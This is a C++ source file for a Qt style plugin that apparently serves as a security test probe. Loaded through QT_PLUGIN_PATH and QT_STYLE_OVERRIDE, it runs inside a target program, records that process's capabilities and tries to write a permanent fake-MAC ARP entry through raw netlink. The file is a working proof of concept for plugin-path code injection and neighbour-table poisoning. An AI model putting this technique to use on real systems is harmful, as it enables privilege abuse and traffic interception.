// A Qt style plugin as any user can put one in a folder of their own and
// have a Qt program load it through QT_PLUGIN_PATH and QT_STYLE_OVERRIDE:
// the code an attacker gets to run inside the window program.  It reports
// what it could do there to the file named by MVL_PROBE_OUT: the
// process's effective capabilities, and the result of its own attempt to
// add a permanent neighbour entry (MVL_PROBE_IFINDEX, MVL_PROBE_IP).
// Then it hands out the Fusion style, so that the program goes on.
#include <arpa/inet.h>
#include <errno.h>
#include <linux/neighbour.h>
#include <linux/rtnetlink.h>
#include <sys/socket.h>
#include <unistd.h>

#include <QStyleFactory>
#include <QStylePlugin>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <string>

namespace {

std::string CapEff() {
  std::ifstream status("/proc/self/status");
  std::string line;
  while (std::getline(status, line)) {
    if (line.rfind("CapEff:", 0) == 0) {
      const size_t at = line.find_first_not_of(" \t", 7);
      return at == std::string::npos ? "" : line.substr(at);
    }
  }
  return "";
}

// 0 when the kernel took the entry, else its errno value.
int AddNeighbour(int ifindex, const char* ip) {
  const int fd = socket(AF_NETLINK, SOCK_RAW | SOCK_CLOEXEC, NETLINK_ROUTE);
  if (fd < 0) return errno;
  struct {
    nlmsghdr nlh;
    ndmsg ndm;
    char attrs[64];
  } req;
  std::memset(&req, 0, sizeof(req));
  req.nlh.nlmsg_type = RTM_NEWNEIGH;
  req.nlh.nlmsg_flags =
      NLM_F_REQUEST | NLM_F_ACK | NLM_F_CREATE | NLM_F_REPLACE;
  req.nlh.nlmsg_seq = 1;
  req.ndm.ndm_family = AF_INET;
  req.ndm.ndm_ifindex = ifindex;
  req.ndm.ndm_state = NUD_PERMANENT;
  size_t length = NLMSG_LENGTH(sizeof(ndmsg));
  auto put = [&](unsigned short type, const void* data, size_t size) {
    auto* rta = reinterpret_cast<rtattr*>(reinterpret_cast<char*>(&req) +
                                          NLMSG_ALIGN(length));
    rta->rta_type = type;
    rta->rta_len = static_cast<unsigned short>(RTA_LENGTH(size));
    std::memcpy(RTA_DATA(rta), data, size);
    length = NLMSG_ALIGN(length) + RTA_ALIGN(rta->rta_len);
  };
  const in_addr_t address = inet_addr(ip);
  const unsigned char mac[6] = {0x02, 0x66, 0x66, 0x66, 0x66, 0x66};
  put(NDA_DST, &address, sizeof(address));
  put(NDA_LLADDR, mac, sizeof(mac));
  req.nlh.nlmsg_len = static_cast<unsigned>(length);
  sockaddr_nl kernel{};
  kernel.nl_family = AF_NETLINK;
  int result = EIO;
  if (sendto(fd, &req, length, 0, reinterpret_cast<sockaddr*>(&kernel),
             sizeof(kernel)) == static_cast<ssize_t>(length)) {
    char answer[1024];
    const ssize_t got = recv(fd, answer, sizeof(answer), 0);
    const auto* nlh = reinterpret_cast<const nlmsghdr*>(answer);
    if (got >= static_cast<ssize_t>(NLMSG_LENGTH(sizeof(nlmsgerr))) &&
        nlh->nlmsg_type == NLMSG_ERROR) {
      result = -static_cast<const nlmsgerr*>(NLMSG_DATA(nlh))->error;
    }
  } else {
    result = errno;
  }
  close(fd);
  return result;
}

}  // namespace

class ProbeStylePlugin : public QStylePlugin {
  Q_OBJECT
  Q_PLUGIN_METADATA(IID QStyleFactoryInterface_iid FILE "probe_style.json")

 public:
  QStyle* create(const QString&) override {
    const char* out = std::getenv("MVL_PROBE_OUT");
    const char* ifindex = std::getenv("MVL_PROBE_IFINDEX");
    const char* ip = std::getenv("MVL_PROBE_IP");
    if (out != nullptr && ifindex != nullptr && ip != nullptr) {
      const int added = AddNeighbour(std::atoi(ifindex), ip);
      if (FILE* f = std::fopen(out, "w")) {
        std::fprintf(f, "loaded\nCapEff %s\nadd %d\n", CapEff().c_str(), added);
        std::fclose(f);
      }
    }
    return QStyleFactory::create(QStringLiteral("Fusion"));
  }
};

#include "probe_style.moc"
